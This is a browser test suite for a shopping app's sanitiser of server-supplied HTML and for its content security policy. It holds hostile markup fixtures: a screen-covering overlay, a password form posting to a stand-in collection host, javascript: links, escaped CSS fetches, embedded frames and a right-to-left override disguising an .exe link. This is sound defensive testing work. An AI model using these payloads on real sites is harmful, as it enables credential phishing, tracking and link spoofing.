// Server markup as a compromised or careless back office could send it: it can neither cover
// the screen, nor carry the app away, nor collect anything typed.
import { expect, inject, test } from 'vitest'
import type { BrowserContext, Locator, Page } from 'playwright-core'
import { phone, testBrowser, win } from './browser'

const baseUrl = inject('baseUrl')

const OUTSIDE = 'https://outside.test/page?from=markup'
const HOSTILE =
  '<div class="cover" style="position:fixed;left:0;top:0;width:100%;height:100%;z-index:99999;background:rgba(228,57,60,0.3)">覆盖</div>' +
  `<p>详见 <a class="out" href="${OUTSIDE}">活动页面</a></p>` +
  '<form action="https://outside.test/collect" method="post"><input type="password" name="pw" placeholder="密码"><button>提交</button></form>'

const json = (body: unknown) => ({ contentType: 'application/json', body: JSON.stringify(body) })

/**
 * Every request for the outside site, whichever browsing context asks for it. The answer is a
 * 204, so a navigation of the app's own document, should one start, leaves the app in place
 * for the test to see the rest.
 */
async function watchOutside(context: BrowserContext): Promise<string[]> {
  const asked: string[] = []
  await context.route('https://outside.test/**', (route) => {
    asked.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  // seen last, at the window: whether the document was left to follow a tapped link
  await context.addInitScript(() => {
    window.addEventListener('click', (e) => {
      if (e.target instanceof Element && e.target.closest('a')) (window as any).__linkFollowed = !e.defaultPrevented
    })
  })
  return asked
}

const places: { where: string; open: (page: Page) => Promise<{ markup: Locator; close: Locator; gone: Locator }> }[] = [
  {
    where: 'a service detail',
    open: async (page) => {
      await page.route('**/index.php/shop/goods/get_goods_detail', (route) =>
        route.fulfill(json({ code: 1, data: { gid: 1, pid: 11, name: '测试服务', price: '1.00', info: '提示', content: HOSTILE, note: '' } })),
      )
      await page.goto('/')
      await page.locator('[data-frame="index_index"] .rec').first().tap()
      const detail = page.locator('[data-win="goodsDetail"]')
      await detail.getByText('立即下单').waitFor()
      return { markup: detail.locator('.rich').first(), close: detail.locator('[aria-label="返回"]'), gone: detail }
    },
  },
  {
    where: 'a platform message',
    open: async (page) => {
      await page.route('**/index.php/member/push/get_push_list', (route) =>
        route.fulfill(json({ data: [{ title: '活动通知', create_time: '2027-03-02', content: HOSTILE }] })),
      )
      await page.goto('/')
      await page.locator('[data-win="index"] [aria-label="消息"]').first().tap()
      await page.locator('[data-frame="member_info_body"]').getByText('活动通知').tap()
      const overlay = page.locator('[data-frame="member_info_detail"]')
      return { markup: overlay.locator('.content'), close: overlay.getByText('×'), gone: overlay }
    },
  },
]

test.each(places)('markup in $where covers nothing, collects nothing, and its link leaves the app where it is', async ({ open }) => {
  const { page, context } = await phone(await testBrowser(), baseUrl, { lead: true })
  const asked = await watchOutside(context)
  const { markup, close, gone } = await open(page)
  const link = markup.locator('a', { hasText: '活动页面' })
  await link.waitFor()
  const address = page.url()
  await page.evaluate(() => ((window as any).__sameDocument = true))

  expect(await markup.locator('form, input, button, select, textarea').count()).toBe(0)
  expect(await markup.getByText('覆盖').evaluate((el) => getComputedStyle(el).position)).toBe('static')

  await link.tap()
  // the link is handed to the host, which opens it outside; the document itself follows nothing
  await expect.poll(() => asked, { timeout: 5000 }).toContain(OUTSIDE)
  expect(await page.evaluate(() => [(window as any).__linkFollowed, (window as any).__sameDocument])).toEqual([false, true])
  expect(page.url()).toBe(address)
  expect(asked.filter((u) => u.includes('/collect'))).toEqual([])

  // nothing lies over the control that closes it
  await close.tap({ timeout: 5000 })
  await gone.waitFor({ state: 'detached' })
  await context.close()
})

test.each([
  { key: 'Escape', press: (page: Page) => page.keyboard.press('Escape') },
  { key: 'the browser back', press: (page: Page) => page.evaluate(() => history.back()) },
])('$key closes a service detail whose markup, and the page itself, hold the widget kit overlay class', async ({ press }) => {
  const { page, context } = await phone(await testBrowser(), baseUrl, { lead: true })
  const content = '<div class="van-overlay" style="display: block">遮罩</div>'
  await page.route('**/index.php/shop/goods/get_goods_detail', (route) =>
    route.fulfill(json({ code: 1, data: { gid: 1, pid: 11, name: '测试服务', price: '1.00', info: '提示', content, note: '' } })),
  )
  await page.goto('/')
  await page.locator('[data-frame="index_index"] .rec').first().tap()
  const detail = win(page, 'goodsDetail')
  await detail.getByText('遮罩').waitFor()
  // a widget of a page's own with that class (a gallery's hidden backdrop) is not a layer of the host either
  await detail.getByText('遮罩').evaluate((el) => el.insertAdjacentHTML('afterend', '<div class="van-overlay"></div>'))
  await press(page)
  await detail.waitFor({ state: 'detached', timeout: 5000 })
  await context.close()
})

test("Escape closes only the app's dialog or a module's sheet that is up, and leaves the window beneath where it is", async () => {
  const member = { uid: 1, iphone: '13812345678', nickname: '李晓明' }
  const { page, context } = await phone(await testBrowser(), baseUrl, { lead: true, token: member.iphone, member })
  await page.goto('/')
  await win(page, 'index').locator('nav').getByText('会员中心').tap()
  await page.locator('[data-frame="member_index"]').getByText('收货地址').tap()
  const book = win(page, 'address_list_win')
  await book.locator('.card').first().getByText('删除').tap()
  const dialog = page.getByText('是否删除？')
  await dialog.waitFor()
  // Escape answers the dialog as its cancel button would, and only the dialog
  await page.keyboard.press('Escape')
  await dialog.waitFor({ state: 'hidden' })
  await page.waitForTimeout(300)
  expect(await book.count()).toBe(1)

  await book.getByLabel('添加地址').tap()
  const add = win(page, 'address_add_win')
  await add.locator('.region').tap()
  const picker = page.getByText('请选择', { exact: true })
  await picker.waitFor()
  await page.keyboard.press('Escape')
  await picker.waitFor({ state: 'hidden' })
  // the back key is heard at once: give it the time a close would take to show
  await page.waitForTimeout(300)
  expect(await add.count()).toBe(1)
  await context.close()
})

test('the goods details keep their formatting and lose what could cover, fetch or collect', async () => {
  const cases: [string, string, string][] = [
    ['colour, weight, size and alignment', '<p style="color: #e4393c; font-weight: bold; font-size: 16px; text-align: center">x</p>', 'same'],
    [
      'picture sizes, and an empty text for a picture without one',
      `<img src="${baseUrl}/sample/pic/a.svg" style="width: 100%; height: 120px" width="300">`,
      `<img src="${baseUrl}/sample/pic/a.svg" style="width: 100%; height: 120px" width="300" alt="">`,
    ],
    ['a picture with a text of its own', `<img src="${baseUrl}/sample/pic/b.svg" alt="正面">`, 'same'],
    [
      'table sizes and borders',
      '<table style="width: 100%; border-collapse: collapse"><tbody><tr><td style="border: 1px solid rgb(221, 221, 221); padding: 4px">a</td></tr></tbody></table>',
      'same',
    ],
    ['a call link', '<a href="tel:400-820-6688">拨打</a>', 'same'],
    ['a fixed layer', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">x</div>', '<div>x</div>'],
    ['a transform', '<p style="transform:translateY(-300px);color:red">x</p>', '<p style="color: red">x</p>'],
    ['a picture fetched by CSS', '<p style="background-image:url(https://outside.test/t.gif);color:red">x</p>', '<p style="color: red">x</p>'],
    ['a fetch in a shorthand', '<p style="background-color:red;background:url(//outside.test/t.gif)">x</p>', '<p style="background-color: red">x</p>'],
    ['a fetch hidden by escapes', '<p style="width:u\\72l(//outside.test/t.gif)">x</p>', '<p>x</p>'],
    ['a custom property the widget kit reads', '<p style="--van-overlay-z-index:9999">x</p>', '<p>x</p>'],
    [
      'a form with its controls',
      '<form action="https://outside.test/"><input type="password"><button>登录</button><select><option>a</option></select><textarea>t</textarea></form>',
      '登录at',
    ],
    [
      'frames, objects and embeds',
      '<iframe src="https://outside.test/"></iframe><object data="https://outside.test/x"></object><embed src="https://outside.test/y">',
      '',
    ],
    ['layers above the page', '<dialog open="">x</dialog><div popover="auto">y</div>', 'x<div>y</div>'],
    [
      'links that run or stay in the app',
      '<a href="javascript:alert(1)">a</a><a href="/index.php/x">b</a><a href="#top">c</a><a href="data:text/html,x">d</a>',
      '<a>a</a><a>b</a><a>c</a><a>d</a>',
    ],
    ['a link that names its window', '<a href="https://shop.test/" target="_top" download="">x</a>', '<a href="https://shop.test/">x</a>'],
    // a right-to-left override makes "outside.test/gpj.exe" read as "outside.test/exe.jpg"
    [
      'a link text turned around',
      '<a href="https://outside.test/gpj.exe">https://outside.test/\u202egpj.exe</a>',
      '<a href="https://outside.test/gpj.exe">https://outside.test/gpj.exe</a>',
    ],
    [
      'every direction mark, in a link text and its address',
      '<a href="\u202ehttps://shop.test/\u2066a\u2069"><b>x\u202a\u202b\u202c\u202d\u2067\u2068\u200e\u200f\u061cy</b></a>',
      '<a href="https://shop.test/a"><b>xy</b></a>',
    ],
    ['direction marks outside links', '<p>a\u200fb</p>', 'same'],
    [
      'the names the app finds its own elements by',
      '<div class="van-overlay h-win" id="app" data-win="index" data-v-7a3c1e2f="" style="color: red">x</div><a name="top" href="https://shop.test/">y</a>',
      '<div style="color: red">x</div><a href="https://shop.test/">y</a>',
    ],
    [
      'the old background attribute',
      '<table background="https://outside.test/t.gif"><tbody><tr><td background="https://outside.test/c.gif">c</td></tr></tbody></table>',
      '<table><tbody><tr><td>c</td></tr></tbody></table>',
    ],
    [
      'video and sound',
      '<video src="https://outside.test/v.mp4" poster="https://outside.test/p.jpg" autoplay="" muted="" preload="auto"><source src="https://outside.test/v.webm"><track src="https://outside.test/v.vtt"></video><audio src="https://outside.test/a.mp3" preload="auto"></audio>',
      '',
    ],
  ]
  const { page, context } = await phone(await testBrowser(), baseUrl, { lead: true })
  const asked = await watchOutside(context)
  await page.route('**/index.php/goods/detail/get_goods_detail', (route) =>
    route.fulfill(
      json({
        data: {
          id: 1,
          title: '测试商品',
          total_price: '1.00',
          images: [],
          com_count: 0,
          content: cases.map(([, m]) => `<section>${m}</section>`).join(''),
        },
      }),
    ),
  )
  await page.goto('/')
  await page.locator('[data-win="index"] nav').getByText('优品商城').tap()
  await page.locator('[data-frame="classify_index"] [data-block="hot"] .tile').first().tap()
  const rich = page.locator('[data-frame="index_goods_detail_1"] .rich')
  await rich.locator('section').first().waitFor()
  const shown = await rich.locator('section').evaluateAll((els) => els.map((el) => el.innerHTML))
  expect(Object.fromEntries(cases.map(([what], i) => [what, shown[i]]))).toEqual(
    Object.fromEntries(cases.map(([what, markup, kept]) => [what, kept === 'same' ? markup : kept])),
  )
  expect(asked).toEqual([])
  await context.close()
})

test('the app runs under its content policy: its screens break none of it, and a script it did not ship does not run', async () => {
  const { page, context } = await phone(await testBrowser(), baseUrl, { lead: true })
  await context.addInitScript(() => {
    ;(window as any).__violations = []
    document.addEventListener('securitypolicyviolation', (e) => (window as any).__violations.push(`${e.effectiveDirective} ${e.blockedURI}`))
  })
  await page.goto('/')
  const home = page.locator('[data-frame="index_index"]')
  await home.locator('.banner-swipe .banner-pic').first().waitFor()
  await home.locator('.rec').first().tap()
  const detail = page.locator('[data-win="goodsDetail"]')
  await detail.getByText('用户下单须知').waitFor()
  await detail.locator('[aria-label="返回"]').tap()
  await page.locator('[data-win="index"] nav').getByText('优品商城').tap()
  await page.locator('[data-frame="classify_index"] [data-block="hot"] .tile').first().tap()
  await page.locator('[data-frame="index_goods_detail_1"]').getByText('产品详情').waitFor()
  await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inline = 1'
    document.head.append(s)
  })
  await expect.poll(() => page.evaluate(() => (window as any).__violations.length)).toBeGreaterThan(0)
  expect(await page.evaluate(() => [(window as any).__inline, (window as any).__violations])).toEqual([undefined, ['script-src-elem inline']])
  await context.close()
})
